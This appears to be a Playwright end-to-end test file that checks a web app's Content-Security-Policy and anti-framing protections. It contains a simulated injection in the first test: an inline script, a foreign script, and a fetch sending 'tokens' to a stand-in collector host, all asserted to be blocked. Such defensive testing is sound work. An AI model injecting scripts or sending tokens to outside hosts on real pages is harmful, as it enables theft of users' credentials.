// The served page's protections in a real browser: the app runs under its Content-Security-Policy without
// a single refusal, the policy does refuse what it is for, and no other site can frame the page.
import assert from 'node:assert/strict';

import type { Page } from 'playwright-core';

import { e2e } from './harness';
import { signIn } from './phone';

const h = e2e();

declare global {
  interface Window {
    __refused?: string[];
  }
}

/** Records every refusal of the page's policy, from the first script on. */
async function watchPolicy(page: Page) {
  await page.addInitScript(() => {
    window.__refused = [];
    document.addEventListener('securitypolicyviolation', (e) => {
      window.__refused!.push(`${e.effectiveDirective} ${e.blockedURI}`);
    });
  });
}

h.test('the app starts, signs in and reads the day under its policy, which refuses what it is for', async (s) => {
  await watchPolicy(s.page);
  const page = await s.page.goto(new URL('/', h.appUrl).href);
  assert.match(page?.headers()['content-security-policy'] ?? '', /script-src 'self'/);
  await signIn(s, 'asha@ludora.test');
  await s.page.getByText('Today', { exact: false }).first().waitFor();
  await s.goto('/more');
  await s.page.getByRole('button').first().waitFor();
  assert.deepEqual(await s.page.evaluate(() => window.__refused), [], 'the app itself is refused nothing');
  assert.deepEqual(
    s.consoleErrors.filter((e) => /Content Security Policy/i.test(e)),
    [],
  );

  // A script written into the page (what an injected text would do) does not run, nor does a foreign one.
  const ran = await s.page.evaluate(async () => {
    const inline = document.createElement('script');
    inline.textContent = 'window.__injected = true';
    document.body.append(inline);
    const foreign = document.createElement('script');
    foreign.src = 'https://scripts.example.invalid/x.js';
    document.body.append(foreign);
    const sent = await fetch('https://collector.example.invalid/', { method: 'POST', body: 'tokens' }).then(
      () => true,
      () => false,
    );
    return { inline: (window as unknown as { __injected?: boolean }).__injected === true, sent };
  });
  assert.deepEqual(ran, { inline: false, sent: false });
  const refused = await s.page.evaluate(() => window.__refused ?? []);
  assert.ok(
    refused.some((r) => r.startsWith('script-src-elem inline')),
    refused.join('; '),
  );
  assert.ok(
    refused.some((r) => r.startsWith('connect-src https://collector.example.invalid')),
    refused.join('; '),
  );
});

h.test('another site cannot show the page in a frame', async (s) => {
  await s.page.setContent(`<iframe id="f" src="${h.appUrl}/sign-in" width="400" height="400"></iframe>`);
  await s.page.waitForTimeout(1500);
  const frame = s.page.frames().find((f) => f !== s.page.mainFrame());
  assert.ok(frame, 'the frame element exists');
  const drawn = await frame
    .evaluate(() => document.getElementById('root')?.innerText.trim().length ?? -1)
    .catch(() => -1);
  assert.equal(drawn, -1, 'the app was not loaded into the frame');
});
